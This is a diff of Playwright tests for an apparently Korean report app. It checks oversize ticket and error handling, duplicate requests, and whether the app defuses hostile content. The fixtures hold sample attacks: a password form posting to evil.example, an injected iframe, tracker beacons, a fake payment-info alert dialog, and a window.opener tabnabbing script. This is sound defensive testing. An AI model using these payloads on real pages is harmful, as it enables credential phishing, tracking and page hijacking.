@@ -117,6 +117,7 @@ test('catalogue → item → form → report page; the saved list reopens and de
       `&b_minute=39&b_sex=1&email=kim%2Btest%40example.kr&transaction=${key1}`,
   )
   await expect(reportPage.locator('td[data-key="email"]')).toHaveText('kim+test@example.kr')
+  expect(await reportPage.evaluate(() => [window.opener, document.referrer])).toEqual([null, ''])
   await reportPage.close()
 
   await expect(shownScreen(page)).toHaveAttribute('data-state', 'tab.report')
@@ -195,6 +196,77 @@ test('a refused ticket request shows the reply as text; no page opens and the ro
   expect((await popup).url()).toMatch(/\/app\/redirect_app\.php\?item_number=item1&tx=\d+&ticket=&$/)
 })
 
+test('an oversize ticket is a failed request in one Korean line; an oversize failure shows one screenful', async ({
+  page,
+  context,
+  request,
+}) => {
+  await control(request, { ticket: 'f'.repeat(3_000_000) })
+  let form = await openForm(page, 'item1')
+  await fillRequired(page, form, 'lee@example.kr')
+  let popups = 0
+  context.on('page', () => popups++)
+  await form.getByRole('button', { name: '리포트 신청하기' }).click()
+  const alert = page.getByRole('alertdialog')
+  await expect(alert.locator('.app-alert-message')).toHaveText(
+    '리포트 서버가 보낸 리포트 번호를 쓸 수 없습니다. 잠시 후 다시 시도해 주세요.',
+  )
+  await alert.getByRole('button', { name: '확인' }).click()
+  expect(popups).toBe(0)
+  const rows = await page.evaluate(() => window.__nurisol.Report.all())
+  expect(rows.map((r) => [r.itemId, r.md5key])).toEqual([['item1|김하늘 - 1988/3/7()', null]])
+
+  await control(request, { ticket: null, mode: 'fail', failBody: '서버 오류 안내입니다. '.repeat(200_000) })
+  await page.goto('./#/tab/report')
+  form = await openForm(page, 'item2')
+  await fillRequired(page, form, 'lee@example.kr')
+  await form.getByRole('button', { name: '리포트 신청하기' }).click()
+  const message = alert.locator('.app-alert-message')
+  await expect(message).toContainText('서버 오류 안내입니다.')
+  const text = (await message.textContent()) ?? ''
+  expect(text.length).toBeLessThanOrEqual(161)
+  expect(text.endsWith('…')).toBe(true)
+  await expect(page.locator('ion-modal.show-modal')).toHaveCount(0)
+  // the whole text fits in its box without scrolling, on a large and on a small phone
+  for (const [width, height] of [
+    [390, 844],
+    [320, 568],
+  ]) {
+    await page.setViewportSize({ width, height })
+    expect(await message.evaluate((el) => el.scrollHeight <= el.clientHeight + 1)).toBe(true)
+    const box = (await alert.boundingBox())!
+    expect(box.y).toBeGreaterThanOrEqual(0)
+    expect(box.y + box.height).toBeLessThanOrEqual(height)
+    await expect(alert.getByRole('button', { name: '확인' })).toBeInViewport()
+    await page.screenshot({ path: `screenshots/report-oversize-failure-${width}.png` })
+  }
+  expect(popups).toBe(0)
+})
+
+test('a held ticket request that the browser sends again gets one ticket, stored in one row', async ({
+  page,
+  context,
+  request,
+}) => {
+  await control(request, { mode: 'hang' })
+  const form = await openForm(page, 'item4')
+  await fillRequired(page, form, 'park@example.kr')
+  await form.getByRole('button', { name: '리포트 신청하기' }).click()
+  await expect.poll(async () => (await kept(request)).length).toBe(1)
+  const popup = context.waitForEvent('page')
+  // switching the mode drops the held connection; the browser then sends the request once more by itself
+  await control(request, { mode: 'ok' })
+  const reportPage = await popup
+  const sent = await kept(request)
+  expect(sent.length).toBeGreaterThanOrEqual(2)
+  expect(new Set(sent.map((r) => r.body)).size).toBe(1)
+  const [{ ticket }] = sent
+  expect(sent.map((r) => r.ticket)).toEqual(sent.map(() => ticket))
+  expect(reportPage.url()).toContain(`?key=${ticket}&`)
+  const rows = await page.evaluate(() => window.__nurisol.Report.all())
+  expect(rows.map((r) => r.md5key)).toEqual([ticket])
+})
+
 const HOSTILE_CATALOGUE = `<!doctype html><html><head><script>window.__pwned = 'head script'</script>
 <style>body { display: none }</style></head><body>
 <div id="veil" class="ion-page" style="position:fixed;inset:0;z-index:99999;background:red" onclick="window.__pwned = 'veil'">
@@ -208,6 +280,11 @@ const HOSTILE_CATALOGUE = `<!doctype html><html><head><script>window.__pwned = '
   <a id="own" href="/app/redirect_app.php?from=hostile">안내</a>
   <form action="https://evil.example/grab"><input name="pw" placeholder="비밀번호"></form>
   <iframe src="https://evil.example/"></iframe>
+  <table background="https://tracker.example/table.gif"><tr background="https://tracker.example/tr.gif">
+    <td background="https://tracker.example/td.gif">표</td></tr></table>
+  <img src="/app/pic.png" srcset="https://tracker.example/srcset.png 1x">
+  <div role="alertdialog" aria-modal="true" aria-label="누리솔 알림"><p>결제 정보를 다시 입력해 주세요.</p>
+    <button role="button" aria-label="확인">확인</button></div>
 </div></body></html>`
 
 test('a hostile catalogue is shown defused: no script, handler, form or frame; only its safe controls work', async ({
@@ -216,11 +293,20 @@ test('a hostile catalogue is shown defused: no script, handler, form or frame; o
   request,
 }) => {
   await control(request, { pages: { '/app/catalog.html': HOSTILE_CATALOGUE } })
+  const requested: string[] = []
+  page.on('request', (r) => void requested.push(r.url()))
   await openApp(page, '/tab/report')
   const area = inline(page)
   await expect(area.getByText('오늘의 리포트')).toBeVisible()
+  await expect(area.getByText('표')).toBeVisible()
   await area.locator('h2').hover()
   await screenshot(page, 'report-hostile-catalogue')
+  // the page reaches no other host, and cannot pose as an alert of the app
+  await page.waitForLoadState('networkidle')
+  const hosts = [new URL(page.url()).origin, service]
+  expect(requested.filter((url) => /^https?:/.test(url) && !hosts.includes(new URL(url).origin))).toEqual([])
+  await expect(page.getByRole('alertdialog')).toHaveCount(0)
+  await expect(area.locator('[role], [aria-modal]')).toHaveCount(0)
 
   expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined()
   await expect(
@@ -247,6 +333,30 @@ test('a hostile catalogue is shown defused: no script, handler, form or frame; o
   await expect(shownScreen(page)).toHaveAttribute('data-state', 'tab.report1')
   await expect(inline(page).locator('[data-bind="itemName"]')).toHaveText('주역 괘 리포트')
   expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined()
+})
+
+const MOVING_PAGE = `<!doctype html><html><head><title>열림</title></head><body><p>다시 열기</p><script>
+  document.title = window.opener ? 'opener ' + document.referrer : 'alone ' + document.referrer
+  if (window.opener) window.opener.location = 'about:blank#moved'
+</script></body></html>`
+
+test('a page opened in the browser window gets no hold on the app: no opener to move it, no referrer', async ({
+  page,
+  context,
+  request,
+}) => {
+  await control(request, { pages: { '/app/redirect_app.php': MOVING_PAGE } })
+  await openApp(page, '/tab/report')
+  await seedRows(page)
+  await shownScreen(page).getByRole('button', { name: '저장한 리포트 목록' }).click()
+  await expect(barTitle(page)).toHaveText('저장한 리포트')
+  const address = page.url()
+  const popup = context.waitForEvent('page')
+  await shownScreen(page).locator('ion-item').first().click()
+  const opened = await popup
+  await expect(opened).toHaveTitle('alone ')
+  expect(page.url()).toBe(address)
+  await expect(barTitle(page)).toHaveText('저장한 리포트')
 })
 
 test('a catalogue that cannot be fetched leaves its area empty; the card and its button still work', async ({
